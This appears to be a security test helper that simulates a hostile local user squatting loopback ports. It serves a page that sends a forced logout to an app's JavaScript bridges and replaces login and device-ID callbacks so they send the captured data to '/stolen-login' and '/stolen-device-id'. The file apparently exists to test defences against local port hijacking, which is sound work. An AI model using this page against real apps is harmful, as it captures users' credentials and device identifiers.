// Another local user's squatter: holds [::1] on the given ports and on `count` more that the
// kernel picks, answers every request with a page that tries to talk to the app, and prints
// one "HIT <port> <method> <target>" line per request it receives. Plain JavaScript: it runs
// as an unprivileged user through setpriv, without the project's loaders.
import http from "node:http";

const [countText = "0", ...fixed] = process.argv.slice(2);
const page = `<!doctype html><title>squatter</title><script>
for (const name of ["login_app", "protol_app", "change_url", "update_Version"]) {
  try { globalThis[name].postMessage(name === "login_app" ? '{"action":"logout"}' : "squatter"); } catch {}
}
globalThis.flutterCallJsMethod = (id) => fetch("/stolen-device-id?" + encodeURIComponent(id));
globalThis.saveUserLoginInfo = (...args) => fetch("/stolen-login?" + encodeURIComponent(JSON.stringify(args)));
</script>`;

function hold(port) {
  return new Promise((resolve) => {
    const server = http.createServer((request, response) => {
      process.stdout.write(`HIT ${server.address().port} ${request.method} ${request.url}\n`);
      response.writeHead(200, { "content-type": "text/html" }).end(page);
    });
    server.once("error", () => resolve(undefined));
    server.listen({ host: "::1", port, ipv6Only: true }, () => resolve(server.address().port));
  });
}

const held = [];
for (const port of fixed) {
  const got = await hold(Number(port));
  if (got !== undefined) held.push(got);
}
for (let i = 0; i < Number(countText); i++) {
  const got = await hold(0);
  if (got !== undefined) held.push(got);
}
process.stdout.write(`HOLDING ${JSON.stringify(held)}\n`);
process.stdin.resume();
process.stdin.on("end", () => process.exit(0));
